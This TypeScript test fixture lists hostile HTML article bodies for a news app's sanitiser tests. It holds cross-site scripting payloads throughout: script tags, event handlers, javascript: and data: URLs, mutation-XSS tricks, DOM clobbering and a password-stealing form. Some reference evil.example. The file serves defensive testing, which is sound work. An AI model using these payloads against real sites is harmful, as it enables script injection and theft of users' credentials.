/**
 * Article bodies with the markup a hostile or careless editor could send: each with a name and the
 * readable text that must survive in the app. The hostile team's news is this table, and the
 * browser tests walk it in the real engine; the unit tests check the same table for safety.
 */
export const HOSTILE_ARTICLES: readonly (readonly [name: string, body: string, text: string])[] = [
  ['script element', '<p>Kick-off moved.</p><script>window.pwned=1</script>', 'Kick-off moved.'],
  ['script with src', '<script src="https://evil.example/x.js"></script><p>Hello</p>', 'Hello'],
  ['img onerror', '<p><img src="x" onerror="window.pwned=1">Photo day</p>', 'Photo day'],
  ['body onload', '<body onload="window.pwned=1"><p>Welcome</p></body>', 'Welcome'],
  ['onclick on a paragraph', '<p onclick="window.pwned=1">Club notice</p>', 'Club notice'],
  ['onmouseover on a link', '<a href="https://ok.example" onmouseover="window.pwned=1">Hover</a>', 'Hover'],
  ['javascript: link', '<p>Tap <a href="javascript:alert(1)">schedule</a></p>', 'Tap schedule'],
  ['javascript: with entities', '<a href="jav&#x09;ascript:alert(1)">Entity link</a>', 'Entity link'],
  ['javascript: upper case and spaces', '<a href=" JAVASCRIPT:alert(1)">Shouting</a>', 'Shouting'],
  ['data: link', '<a href="data:text/html,<script>alert(1)</script>">Open the flyer</a>', 'Open the flyer'],
  ['data: image', '<p><img src="data:image/svg+xml,<svg onload=alert(1)>">Data picture</p>', 'Data picture'],
  ['vbscript: link', '<a href="vbscript:msgbox(1)">Old trick</a>', 'Old trick'],
  ['relative link', '<a href="/settings">Inside</a>', 'Inside'],
  ['protocol-relative image', '<p><img src="//evil.example/p.png">Pixel</p>', 'Pixel'],
  ['iframe', '<p>Watch live</p><iframe src="https://example.org/embed"></iframe>', 'Watch live'],
  ['frameset', '<frameset><frame src="https://example.org"></frameset><p>Frames</p>', 'Frames'],
  ['object and embed', '<object data="x.swf"></object><embed src="x.swf"><p>Plugin</p>', 'Plugin'],
  [
    'form with fields',
    '<form action="https://example.org/steal"><input name="password"><button>Sign in</button></form><p>Vote now</p>',
    'Vote now',
  ],
  ['style element', '<style>body{display:none}</style><p>Styled notice</p>', 'Styled notice'],
  ['style attribute', '<p style="position:fixed;inset:0;background:url(javascript:x)">Covering</p>', 'Covering'],
  ['svg with script', '<svg><script>window.pwned=1</script><circle r="5"/></svg><p>Logo contest</p>', 'Logo contest'],
  ['svg onload', '<svg onload="window.pwned=1"><text>Drawn</text></svg><p>After</p>', 'After'],
  ['math with link', '<math><a xlink:href="javascript:alert(1)">Formula</a></math><p>Sums</p>', 'Sums'],
  ['id and name clobbering', '<img name="cookie" id="location" src="https://ok.example/a.png"><p>Names</p>', 'Names'],
  ['meta refresh', '<meta http-equiv="refresh" content="0;url=javascript:alert(1)"><p>Refresh</p>', 'Refresh'],
  ['base href', '<base href="javascript:/"><a href="x">Based</a>', 'Based'],
  ['link stylesheet', '<link rel="stylesheet" href="https://evil.example/a.css"><p>Linked</p>', 'Linked'],
  [
    'mutation: noscript title',
    '<noscript><p title="</noscript><img src=x onerror=window.pwned=1>">Quiet</p></noscript><p>Loud</p>',
    'Loud',
  ],
  [
    'mutation: svg style',
    '<svg></p><style><a id="</style><img src=1 onerror=window.pwned=1>">Styled</a></style></svg><p>Mutated</p>',
    'Mutated',
  ],
  [
    'mutation: math mglyph',
    '<math><mtext><table><mglyph><style><img src=x onerror=window.pwned=1></style></mglyph></table></mtext></math><p>Glyph</p>',
    'Glyph',
  ],
  ['mutation: template', '<template><img src=x onerror=window.pwned=1></template><p>Template</p>', 'Template'],
  ['comment trick', '<!--<img src="--><img src=x onerror=window.pwned=1>--><p>Commented</p>', 'Commented'],
  ['unclosed attribute', '<p title="x><img src=x onerror=window.pwned=1>">Unclosed</p>', 'Unclosed'],
  ['srcset', '<img srcset="javascript:alert(1) 1x" src="https://ok.example/b.png"><p>Sets</p>', 'Sets'],
  ['form action on button', '<button formaction="javascript:alert(1)">Press</button><p>Buttons</p>', 'Buttons'],
  ['http image kept', '<p>Kit <img src="http://example.org/kit.png" alt="New kit"></p>', 'Kit'],
];
